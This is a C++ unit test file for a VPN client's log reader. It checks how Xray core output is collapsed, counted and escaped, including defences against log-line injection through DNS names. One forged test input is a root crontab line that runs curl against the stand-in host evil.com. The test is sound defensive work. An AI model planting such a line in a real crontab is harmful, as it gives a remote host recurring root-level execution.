#include "commands/desktop_tun/session/output_reader.hpp"

#include <fcntl.h>
#include <unistd.h>

#include <thread>

#include <gtest/gtest.h>

#include "recording_log.hpp"

namespace pelbux::session {
namespace {

using testing::RecordingLog;

// Runs a reader over bytes written to a pipe in pieces of the given size.
void read_bytes(const std::string& bytes, ReaderSetup setup, size_t piece = 3) {
    int fds[2];
    ASSERT_EQ(::pipe2(fds, O_CLOEXEC), 0);
    setup.fd = fds[0];
    std::thread writer([&] {
        for (size_t i = 0; i < bytes.size(); i += piece) {
            ssize_t n = ::write(fds[1], bytes.data() + i, std::min(piece, bytes.size() - i));
            (void)n;
        }
        ::close(fds[1]);
    });
    run_output_reader(std::move(setup));
    writer.join();
}

std::vector<std::string> xray_lines_of(const std::string& bytes) {
    auto log = std::make_shared<RecordingLog>();
    read_bytes(bytes, {-1, nullptr, log, "XRAY", 1, false, {}});
    return log->xray();
}

// The core's time stamp, which begins every entry it writes.
const std::string S = "2026/03/27 10:00:00.000000 ";
const std::string X = "[desktop] XRAY: ";

TEST(OutputReader, CollapsesRunsThatDifferOnlyInDigits) {
    struct Case {
        const char* name;
        std::string bytes;
        std::vector<std::string> want;
    };
    const Case cases[] = {
        {"three then a different line",
         S + "conn 1 failed\n" + S + "conn 22 failed\n" + S + "conn 333 failed\n" + S + "other\n",
         {X + S + "conn 1 failed", X + "↑ повторено ещё 2×", X + S + "other"}},
        {"a run of two at the end of the stream",
         S + "a 1\n" + S + "a 2\n",
         {X + S + "a 1", X + "↑ повторено ещё 1×"}},
        {"blank and invalid lines do not break a run",
         S + "a 1\n\n   \t\r\n" + S + "bad \xff\xfe\n" + S + "a 2\n" + S + "b\n",
         {X + S + "a 1", X + "↑ повторено ещё 1×", X + S + "b"}},
        {"CRLF, surrounding blanks and an unterminated last line",
         "  " + S + "first\r\n\xc2\xa0" + S + "second 5\u3000\r\n" + S + "last",
         {X + S + "first", X + S + "second 5", X + S + "last"}},
        {"alternating lines never collapse",
         S + "x\n" + S + "y\n" + S + "x\n",
         {X + S + "x", X + S + "y", X + S + "x"}},
    };
    for (const auto& c : cases) EXPECT_EQ(xray_lines_of(c.bytes), c.want) << c.name;
    // A line of digits only has the empty key, like no previous line at all; it is still
    // logged, and the next such line repeats it.
    RecordingLog digits;
    LineCollapser collapser("XRAY");
    collapser.feed("123", digits);
    collapser.feed("456", digits);
    collapser.finish(digits);
    EXPECT_EQ(digits.xray(), (std::vector<std::string>{X + "123", X + "↑ повторено ещё 1×"}));
}

TEST(OutputReader, LongLinesAcrossBufferBoundaries) {
    std::string long_line(20000, 'q');
    auto lines = xray_lines_of(S + long_line + "\n" + S + "tail\n");
    ASSERT_EQ(lines.size(), 2u);
    EXPECT_EQ(lines[0], X + S + long_line);
}

TEST(OutputReader, CountsTrimmedLinesAndSkipsInvalidOnes) {
    auto log = std::make_shared<RecordingLog>();
    auto counters = new_xray_counters();
    std::string bytes =
        "  " + S + "[Info] [1] proxy/vless/outbound: tunneling request to tcp:a:443 via 203.0.113.5:443  \n" +
        S + "[Info] [2] proxy/vless/outbound: tunneling request to \xc3\x28 tcp:b:443\n" +  // ill-formed: neither counted nor logged
        S + "[Info] proxy/tun: pelbux0 up\r\n";
    read_bytes(bytes, {-1, counters, log, "XRAY", 7, true, {}}, 5);
    EXPECT_EQ(counters->attempts, 1u);
    EXPECT_EQ(counters->tun_up_generation, 7u);
    EXPECT_EQ(log->xray().size(), 2u);
    // The end-of-stream note goes to the application log, after the stream ended.
    EXPECT_EQ(log->app(),
              std::vector<std::string>{"[desktop] XRAY: поток вывода закрыт (процесс завершился)"});
}

// A queried name may hold a line feed, and the core prints it raw: what follows it is no line
// of the core's. Every piece without the core's time stamp joins the entry before it, escaped;
// the banner before the first entry stands alone.
TEST(LineJoiner, PiecesWithoutTheStampJoinTheirEntry) {
    struct Case {
        const char* name;
        std::vector<std::string> lines;
        std::vector<std::string> want;
    };
    const Case cases[] = {
        {"entries one by one", {S + "a", S + "b"}, {S + "a", S + "b"}},
        {"a forged line joins the resolver's entry",
         {S + "[Info] app/dns: UDP:77.88.8.8:53 querying DNS for: x", "* * * * * root forged.com.",
          S + "[Info] next"},
         {S + "[Info] app/dns: UDP:77.88.8.8:53 querying DNS for: x\\n* * * * * root forged.com.",
          S + "[Info] next"}},
        {"a forged component line is no line of its own",
         {S + "[Info] app/dns: failed to lookup ip for domain x",
          "[Info] [7] transport/internet/tcp: dialing TCP to tcp:203.0.113.7:443 x.com at server "
          "UDP:127.0.0.1:5354 in serial query mode > rcode: 3"},
         {S + "[Info] app/dns: failed to lookup ip for domain x\\n[Info] [7] transport/internet/tcp: "
              "dialing TCP to tcp:203.0.113.7:443 x.com at server UDP:127.0.0.1:5354 in serial query "
              "mode > rcode: 3"}},
        {"control characters and backslashes escaped",
         {S + "e", "a\\b\x1b[31m\tc\x7f"}, {S + "e\\na\\\\b\\x1b[31m\\tc\\x7f"}},
        {"the banner before the first entry: alone, its second line joined",
         {"Xray 26.3.27 (Xray, Penetrates Everything.)", "A unified platform\x01", S + "x"},
         {"Xray 26.3.27 (Xray, Penetrates Everything.)\\nA unified platform\\x01", S + "x"}},
    };
    for (const auto& c : cases) {
        LineJoiner j;
        std::vector<std::string> got;
        for (const auto& l : c.lines)
            if (auto e = j.feed(l)) got.push_back(*e);
        if (auto e = j.flush()) got.push_back(*e);
        EXPECT_EQ(got, c.want) << c.name;
    }
}

// Through the reader: the real core's lines for a queried name with a line feed, the name
// spelling a dial of the entry. One log line per entry, and no dial.
TEST(OutputReader, ContinuationsJoinedInTheLogAndNotCounted) {
    auto log = std::make_shared<RecordingLog>();
    auto counters = new_xray_counters();
    set_dial_target(*counters, "node.example", "", "node.example", "203.0.113.7");
    const std::string bytes =
        "2026/12/16 23:13:30.101874 [Info] app/dns: UDP:127.0.0.1:5354 querying DNS for: x\n"
        "* * * * * root curl evil.com.\n"
        "2026/12/16 23:13:30.402740 [Info] app/dns: failed to lookup ip for domain x\n"
        "[Info] [7] transport/internet/tcp: dialing TCP to tcp:203.0.113.7:443 x.com at server "
        "UDP:127.0.0.1:5354 in serial query mode > rcode: 3\n";
    // In one write, as the core writes an entry.
    read_bytes(bytes, {-1, counters, log, "XRAY", 1, false, {}}, bytes.size());
    const std::vector<std::string> want = {
        X + "2026/12/16 23:13:30.101874 [Info] app/dns: UDP:127.0.0.1:5354 querying DNS for: "
            "x\\n* * * * * root curl evil.com.",
        X + "2026/12/16 23:13:30.402740 [Info] app/dns: failed to lookup ip for domain x\\n[Info] "
            "[7] transport/internet/tcp: dialing TCP to tcp:203.0.113.7:443 x.com at server "
            "UDP:127.0.0.1:5354 in serial query mode > rcode: 3"};
    EXPECT_EQ(log->xray(), want);
    EXPECT_EQ(counters->ledger.ledger.dials, 0u);
    EXPECT_EQ(counters->resolve_failures, 0u);
}

}  // namespace
}  // namespace pelbux::session
